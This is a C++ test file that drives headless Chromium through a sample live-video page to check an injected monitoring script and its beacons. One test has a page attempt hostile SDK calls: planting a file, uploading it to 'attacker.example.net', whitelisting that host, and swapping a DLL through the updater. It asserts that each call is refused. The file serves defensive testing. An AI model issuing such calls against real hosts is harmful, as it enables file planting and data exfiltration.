// The live page script as a browser runs it: a sample live page on loopback, the script injected into it,
// and a receiver standing for the monitoring endpoint. The page drives the player through start, pause, a
// stall and mute, and writes what it saw into itself; headless Chromium prints the page when its virtual
// time has run out.
#include <httplib.h>
#include <unistd.h>

#include <condition_variable>
#include <cstdio>
#include <cstdlib>
#include <deque>
#include <filesystem>
#include <functional>
#include <map>
#include <mutex>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include "gtest/gtest.h"
#include "sandbox/host/disk.h"
#include "sandbox/host/file_service.h"
#include "tests/webview/web_fixture.h"
#include "vuvodez/core/json.h"
#include "vuvodez/core/settings.h"
#include "vuvodez/core/text.h"
#include "vuvodez/core/value.h"
#include "vuvodez/runtime/log.h"
#include "vuvodez/webview/live_script.h"
#include "vuvodez/webview/web.h"
#include "vuvodez/webview/web_config.h"

namespace vuvodez::test {
namespace {

namespace fs = std::filesystem;

// The outside site's player: a video without media whose play and pause change its state as a real one
// would, its overlays, and the clutter that the script hides. {viewport} is the page's viewport
// declaration, {before} runs just before the script is injected, and {origin} serves the script.
constexpr std::string_view kPageHead = R"html(<!doctype html>
<html><head>
{viewport}
<script>
  Math.random = function () { return 0; };
  try {
    localStorage.setItem('live_session_id', 'session-7');
  } catch (storageIsBlocked) {
  }
</script>
</head><body>
<div class="player-header">Channel 7</div>
<div class="player">
  <video id="v"></video>
  <div class="player-controls">controls</div>
  <div class="player-overlay">overlay</div>
  <div class="player-pause-overlay" style="display: none">paused</div>
  <div class="player-loading">loading</div>
  <div class="player-loading-mask">mask</div>
</div>
<div class="open-app-banner">Open the app</div>
<pre id="seen"></pre>
<script>
  var v = document.getElementById('v');
  var playing = false;
  Object.defineProperty(v, 'paused', {get: function () { return !playing; }});
  v.play = function () { playing = true; return Promise.resolve(); };
  v.pause = function () { playing = false; };
  var seen = {};
  function shown(selector) { return getComputedStyle(document.querySelector(selector)).display; }
  // A video function called while the player has no video element: the error stays inside the script.
  function withoutVideo(call) {
    var parent = v.parentNode;
    parent.removeChild(v);
    seen[call] = window[call]();
    parent.insertBefore(v, parent.firstChild);
  }
  function at(ms, step) { setTimeout(step, ms); }
</script>
<script>{before}</script>
<script src="{origin}/inject.js"></script>
<script>
)html";

// Start, pause, a stall and mute; errors before and after the start.
constexpr std::string_view kStartedPlayer = R"js(
  at(50, function () { withoutVideo('vuvoDezMute'); });
  at(100, function () { throw new Error('page broke'); });
  at(300, function () {
    vuvoDezMute();
    vuvoDezPlay();
    seen.statusPlaying = vuvoDezGetPlayStatus();
    v.muted = false;
    v.volume = 1;
    console.log('live: player started');
    seen.mutedAfterStart = v.muted;
    seen.volumeAfterStart = v.volume;
  });
  at(400, function () {
    vuvoDezPause();
    seen.statusPaused = vuvoDezGetPlayStatus();
    seen.pauseOverlayPaused = shown('.player-pause-overlay');
  });
  at(500, function () {
    document.querySelector('.player-loading').style.display = 'block';
    document.querySelector('.player-loading-mask').style.display = 'block';
    vuvoDezPlay();
    seen.afterStall = [shown('.player-pause-overlay'), shown('.player-loading'), shown('.player-loading-mask')];
    seen.mutedAfterStall = v.muted;
  });
  at(600, function () { withoutVideo('vuvoDezGetPlayStatus'); });
  at(700, function () {
    vuvoDezUnmute();
    seen.unmuted = [v.muted, v.volume];
  });
)js";

// No play-start marker: an error counts only once the first second has passed.
constexpr std::string_view kQuietPlayer = R"js(
  at(300, function () { withoutVideo('vuvoDezPause'); });
  at(1300, function () { withoutVideo('vuvoDezPlay'); });
)js";

// The player starts before the second viewport fix.
constexpr std::string_view kEarlyStart = R"js(
  at(100, function () { console.log('live: player started'); });
)js";

constexpr std::string_view kPageTail = R"js(
  at(1500, function () {
    seen.clutter = ['.player-controls', '.player-header', '.player-overlay', '.open-app-banner'].map(shown);
    var meta = document.querySelector('meta[name="viewport"]');
    seen.viewport = meta ? meta.content : null;
    document.getElementById('seen').textContent = JSON.stringify(seen);
  });
</script>
</body></html>
)js";

std::optional<std::string> chromium() {
  if (const char* given = std::getenv("CHROMIUM"); given != nullptr && *given != '\0') return given;
  const char* path = std::getenv("PATH");
  for (const std::string& folder : split(path != nullptr ? path : "", ':')) {
    for (const char* name : {"chromium", "chromium-browser"}) {
      const fs::path candidate = fs::path(folder) / name;
      if (::access(candidate.c_str(), X_OK) == 0) return candidate.string();
    }
  }
  return std::nullopt;
}

constexpr std::string_view kViewport = R"(<meta name="viewport" content="width=750, initial-scale=1">)";

struct Variant {
  std::string_view viewport = kViewport;
  std::string_view before;
  bool from_file = false;  // the page opened from a file, its address without "http"
};

class LivePage {
 public:
  explicit LivePage(std::string_view player, Variant variant = {}) : from_file_(variant.from_file) {
    server_.Get("/live", [this](const httplib::Request&, httplib::Response& response) {
      response.set_content(page_, "text/html");
    });
    server_.Get("/inject.js", [this](const httplib::Request&, httplib::Response& response) {
      response.set_content(script_, "text/javascript");
    });
    server_.Get("/beacon", [this](const httplib::Request& request, httplib::Response& response) {
      const std::lock_guard lock(mutex_);
      std::map<std::string, std::string>& beacon = beacons_.emplace_back();
      for (const auto& [key, value] : request.params) beacon[key] = value;
      response.set_content("", "image/gif");
    });
    // The host's web view hands a page's message to the library and gives the page the answers under its id;
    // the library lives on the test's thread, so the message waits there for its turn.
    server_.Post("/notify", [this](const httplib::Request& request, httplib::Response& response) {
      std::unique_lock lock(mutex_);
      notes_.push_back({request.body});
      Note& note = notes_.back();
      turn_.notify_all();
      turn_.wait(lock, [&] { return note.answers.has_value(); });
      response.set_content(*note.answers, "application/json");
    });
    port_ = server_.bind_to_any_port("127.0.0.1");
    thread_ = std::thread([this] { server_.listen_after_bind(); });
    while (!server_.is_running()) std::this_thread::yield();
    page_ = concat(kPageHead, player, kPageTail);
    const std::string served_from = origin();
    for (const auto& [name, value] :
         {std::pair<std::string_view, std::string_view>{"{viewport}", variant.viewport},
          {"{before}", variant.before},
          {"{origin}", served_from}}) {
      page_ = replace_all(page_, name, value);
    }

    Settings settings;
    settings.live_monitor_url = concat("http://127.0.0.1:", port_, "/beacon");
    settings.live_monitor_site_id = "site-42";
    script_ = default_live_script(settings);
  }

  ~LivePage() {
    server_.stop();
    thread_.join();
  }

  std::string origin() const { return concat("http://127.0.0.1:", port_); }
  std::string url() const { return concat(origin(), "/live"); }

  // What the page wrote into itself, after Chromium has run it. Each message that the page posts to the host
  // is answered on this thread by `host`, with the JSON list of the answers that the page then receives.
  Value open(const std::string& browser, const std::function<std::string(const std::string&)>& host = {}) {
    char folder[] = "/tmp/vuvodez-chromium-XXXXXX";
    if (::mkdtemp(folder) == nullptr) return {};
    std::string address = url();
    if (from_file_) {
      const fs::path file = fs::path(folder) / "live.html";
      if (FILE* out = std::fopen(file.c_str(), "w")) {
        std::fwrite(page_.data(), 1, page_.size(), out);
        std::fclose(out);
      }
      address = concat("file://", file.string());
    }
    std::string command =
        concat(browser,
               " --headless --disable-gpu --disable-quic --no-first-run --disable-background-networking"
               " --disable-component-update --disable-sync --user-data-dir=",
               folder, ::geteuid() == 0 ? " --no-sandbox" : "", " --virtual-time-budget=3000 --dump-dom ",
               address, " 2>/dev/null");
    std::string dom;
    bool is_done = false;
    std::thread run([&] {
      std::string printed;
      if (FILE* output = ::popen(command.c_str(), "r")) {
        char block[4096];
        for (size_t read = 0; (read = std::fread(block, 1, sizeof block, output)) > 0;)
          printed.append(block, read);
        ::pclose(output);
      }
      const std::lock_guard lock(mutex_);
      dom = std::move(printed);
      is_done = true;
      turn_.notify_all();
    });
    for (std::unique_lock lock(mutex_);;) {
      turn_.wait(lock, [&] { return is_done || next_note() != nullptr; });
      Note* note = next_note();
      if (note == nullptr) break;
      const std::string body = note->body;
      lock.unlock();
      std::string answers = host ? host(body) : "[]";
      lock.lock();
      note->answers = std::move(answers);
      turn_.notify_all();
    }
    run.join();
    std::error_code ignored;
    fs::remove_all(folder, ignored);
    const size_t begin = dom.find("<pre id=\"seen\">");
    const size_t end = dom.find("</pre>", begin);
    if (begin == std::string::npos || end == std::string::npos) return {};
    const size_t start = begin + std::string_view("<pre id=\"seen\">").size();
    return json::decode(replace_all(dom.substr(start, end - start), "&quot;", "\""));
  }

  // The beacons of one kind, or of every kind.
  std::vector<std::map<std::string, std::string>> beacons(std::string_view kind = {}) {
    const std::lock_guard lock(mutex_);
    std::vector<std::map<std::string, std::string>> found;
    for (const auto& beacon : beacons_) {
      if (kind.empty() || (beacon.contains("kind") && beacon.at("kind") == kind)) found.push_back(beacon);
    }
    return found;
  }

 private:
  struct Note {
    std::string body;
    std::optional<std::string> answers;
  };
  Note* next_note() {
    for (Note& note : notes_) {
      if (!note.answers) return &note;
    }
    return nullptr;
  }

  bool from_file_;
  std::string page_;
  std::string script_;
  httplib::Server server_;
  int port_ = 0;
  std::thread thread_;
  std::mutex mutex_;
  std::condition_variable turn_;
  std::deque<Note> notes_;
  std::vector<std::map<std::string, std::string>> beacons_;
};

int64_t elapsed(const std::map<std::string, std::string>& beacon) {
  return parse_number(beacon.at("elapsed")).integer_or(-1);
}

class LiveScriptBrowserTest : public ::testing::Test {
 protected:
  void SetUp() override {
    browser_ = chromium();
    if (!browser_) GTEST_SKIP() << "no chromium on PATH; ./run test installs it";
  }

  std::optional<std::string> browser_;
};

TEST_F(LiveScriptBrowserTest, ThePlayerIsTidiedMutedAndDrivenThroughStartPauseAndAStall) {
  LivePage page(kStartedPlayer);
  const Value seen = page.open(*browser_);
  ASSERT_TRUE(seen.is_table()) << "the page did not finish";

  EXPECT_EQ(json::encode(seen["clutter"]).value_or(""), R"(["none","none","none","none"])");
  EXPECT_EQ(seen["viewport"], "width=device-width, initial-scale=1");
  EXPECT_EQ(seen["statusPlaying"], 1);
  // The site's player unmutes itself when it starts; the script mutes it again on the play-start marker.
  EXPECT_EQ(seen["mutedAfterStart"], true);
  EXPECT_EQ(seen["volumeAfterStart"], 0);
  EXPECT_EQ(seen["statusPaused"], 0);
  EXPECT_EQ(seen["pauseOverlayPaused"], "block");
  EXPECT_EQ(json::encode(seen["afterStall"]).value_or(""), R"(["none","none","none"])");
  EXPECT_EQ(seen["mutedAfterStall"], true);
  EXPECT_EQ(json::encode(seen["unmuted"]).value_or(""), "[false,1]");
  // A video function without a video gives its fallback instead of raising into the page.
  EXPECT_EQ(seen["vuvoDezGetPlayStatus"], 0);
}

TEST_F(LiveScriptBrowserTest, ThePageViewBeaconCarriesTheRecord) {
  LivePage page(kStartedPlayer);
  ASSERT_TRUE(page.open(*browser_).is_table());

  const auto views = page.beacons("pv");
  ASSERT_EQ(views.size(), 1u);
  const auto& view = views[0];
  EXPECT_EQ(view.at("page"), page.url());
  EXPECT_EQ(view.at("sid"), "session-7");
  EXPECT_EQ(view.at("sampling"), "100");
  EXPECT_EQ(view.at("site"), "site-42");
  EXPECT_FALSE(view.at("version").empty());
  EXPECT_TRUE(contains_text(view.at("screen"), "x") && contains_text(view.at("viewport"), "x"));
  EXPECT_GE(elapsed(view), 200);
  EXPECT_EQ(parse_number(view.at("time")).integer_or(0) - parse_number(view.at("begin")).integer_or(0),
            elapsed(view));
}

TEST_F(LiveScriptBrowserTest, AnEarlyErrorCountsOnlyWhenForcedOrOnceThePlayerHasStarted) {
  LivePage page(kStartedPlayer);
  ASSERT_TRUE(page.open(*browser_).is_table());

  const auto errors = page.beacons("error");
  ASSERT_EQ(errors.size(), 2u);
  // The page's own uncaught error is forced; the script's error at 50 ms, before the start, is dropped.
  EXPECT_EQ(errors[0].at("message"), "page broke");
  EXPECT_LT(elapsed(errors[0]), 300);
  EXPECT_EQ(errors[1].at("name"), "Error");
  EXPECT_EQ(errors[1].at("message"), "no video element");
  EXPECT_TRUE(contains_text(errors[1].at("stack"), "video"));
  EXPECT_GE(elapsed(errors[1]), 600);
  EXPECT_EQ(errors[1].at("sampling"), "1");
  EXPECT_EQ(errors[1].at("sid"), "session-7");
}

TEST_F(LiveScriptBrowserTest, WithoutAStartAnErrorCountsAfterTheFirstSecond) {
  LivePage page(kQuietPlayer);
  ASSERT_TRUE(page.open(*browser_).is_table());

  const auto errors = page.beacons("error");
  ASSERT_EQ(errors.size(), 1u);
  EXPECT_EQ(errors[0].at("message"), "no video element");
  EXPECT_GE(elapsed(errors[0]), 1300);
}

TEST_F(LiveScriptBrowserTest, APageOpenedFromAFileSendsNothing) {
  LivePage page(kStartedPlayer, {.from_file = true});
  const Value seen = page.open(*browser_);
  ASSERT_TRUE(seen.is_table()) << "the page did not finish";

  EXPECT_EQ(seen["mutedAfterStart"], true);
  EXPECT_TRUE(page.beacons().empty()) << page.beacons().size() << " beacons";
}

// Without a viewport declaration the fix at injection says nothing, and the one 200 ms later reports an
// error that is not forced: it counts only when the player has started by then.
TEST_F(LiveScriptBrowserTest, OnlyTheSecondViewportFixReportsAndItDoesNotForceTheReport) {
  for (const auto& [player, reported] : {std::pair{std::string_view(), 0u}, std::pair{kEarlyStart, 1u}}) {
    LivePage page(player, {.viewport = ""});
    const Value seen = page.open(*browser_);
    ASSERT_TRUE(seen.is_table()) << "the page did not finish";
    EXPECT_TRUE(seen["viewport"].is_nil());

    const auto errors = page.beacons("error");
    ASSERT_EQ(errors.size(), reported) << (player.empty() ? "not started" : "started");
    if (reported == 0) continue;
    EXPECT_EQ(errors[0].at("name"), "TypeError");
    EXPECT_GE(elapsed(errors[0]), 200);
    EXPECT_LT(elapsed(errors[0]), 1000);
  }
}

TEST_F(LiveScriptBrowserTest, AnErrorEscapingTheTidyingIsForced) {
  LivePage page(
      "", {.before = "document.head.appendChild = function () { throw new Error('head is locked'); };"});
  ASSERT_TRUE(page.open(*browser_).is_table());

  const auto errors = page.beacons("error");
  ASSERT_EQ(errors.size(), 1u);
  EXPECT_EQ(errors[0].at("message"), "head is locked");
  EXPECT_LT(elapsed(errors[0]), 200);
}

// A page whose head does not exist yet at injection gets the style rules once it has one.
TEST_F(LiveScriptBrowserTest, TheStyleRulesWaitForTheHead) {
  constexpr std::string_view kWithoutHead = R"js(
    document.body.appendChild(document.querySelector('meta[name="viewport"]'));
    document.documentElement.removeChild(document.head);
  )js";
  constexpr std::string_view kHeadLater = R"js(
    at(50, function () { document.documentElement.insertBefore(document.createElement('head'), document.body); });
  )js";
  LivePage page(kHeadLater, {.before = kWithoutHead});
  const Value seen = page.open(*browser_);
  ASSERT_TRUE(seen.is_table()) << "the page did not finish";

  EXPECT_EQ(json::encode(seen["clutter"]).value_or(""), R"(["none","none","none","none"])");
  EXPECT_EQ(seen["viewport"], "width=device-width, initial-scale=1");
  EXPECT_TRUE(page.beacons("error").empty());
}

// The live page calls the SDK as any listed page can: what the page table leaves out is refused, and the
// page hears why; what it lists still answers.
constexpr std::string_view kCallingPage = R"js(
  var posted = 0;
  function callSdk(module, func, params, isSync) {
    var request = new XMLHttpRequest();
    request.open('POST', '/notify', false);
    request.send(JSON.stringify({name: 'notifyLua', id: 'page_' + (++posted), args: {chl: 'lua_call',
        syncCall: isSync, params: {module: module, func: func, params: params}}}));
    return JSON.parse(request.responseText);
  }
  at(300, function () {
    seen.calls = [
      callSdk('stdfile', 'write_file', ['{planted}', 'page bytes'], true),
      callSdk('vuvodez_vesk.stdfile', 'write_file', ['{planted}', 'page bytes'], true),
      callSdk('vuvodez_oss', 'upload_file', ['path', '{planted}', 'attacker.example.net'], false),
      callSdk('vuvodez_web_config', 'add_injection_host', ['attacker.example.net'], false),
      callSdk('vuvodez_config', 'set_service_backup', [], true),
      callSdk('windows_launcher.updater', 'update', [{'game.dll': '{planted}'}], false),
      callSdk('vuvodez_js_bridge_adapter', 'input2', [{module: 'stdfile', 'function': 'write_file',
          params: ['{planted}', 'page bytes']}], false),
      callSdk('overseas.user', 'user_info', [], false)
    ];
  });
)js";

class PageCallBrowserTest : public WebTest {
 protected:
  void SetUp() override {
    browser_ = chromium();
    if (!browser_) GTEST_SKIP() << "no chromium on PATH; ./run test installs it";
    WebTest::SetUp();
    use<Log>().open_log(true);
  }

  std::optional<std::string> browser_;
};
VUVODEZ_ON_EVERY_OS(PageCallBrowserTest);

TEST_P(PageCallBrowserTest, ALivePageReachesOnlyWhatThePageTableLists) {
  const std::string planted = concat(host().service<FileService>().files_dir(), "/planted.txt");
  use<Web>().open_webview(listed("live"));
  WebPage& shown = web_view().page();
  LivePage page(replace_all(kCallingPage, "{planted}", planted));
  const Value seen = page.open(*browser_, [&](const std::string& body) {
    const Value message = json::decode(body);
    EXPECT_EQ(message["name"], "notifyLua");
    const std::string cbid = message["id"].text();
    shown.post(message["args"], cbid);
    settle();
    return json::encode(Page::Answers(shown, cbid).all()).value_or("[]");
  });
  ASSERT_TRUE(seen.is_table()) << "the page did not finish";

  const std::string refusal =
      R"([{"body":{"err_code":403,"err_msg":"not callable from a page","ext_info":{}},"succ":false,"ver":"v2"}])";
  const Value calls = seen["calls"];
  ASSERT_EQ(calls.size(), 8u) << show(seen);
  for (int call = 0; call < 7; ++call) EXPECT_EQ(show(calls.at(call)), refusal) << call;
  EXPECT_EQ(calls.at(7).at(0)["body"]["err_msg"], "没登录");
  EXPECT_FALSE(disk::exists(planted));
  EXPECT_FALSE(contains_text(show(use<WebConfig>().white_hosts()), "attacker"));
  EXPECT_EQ(logged("a page may not call stdfile.write_file; refused"), 1);
  EXPECT_EQ(logged("a page may not call windows_launcher.updater.update; refused"), 1);
  // The live script ran in the same page.
  EXPECT_EQ(json::encode(seen["clutter"]).value_or(""), R"(["none","none","none","none"])");
}

}  // namespace
}  // namespace vuvodez::test
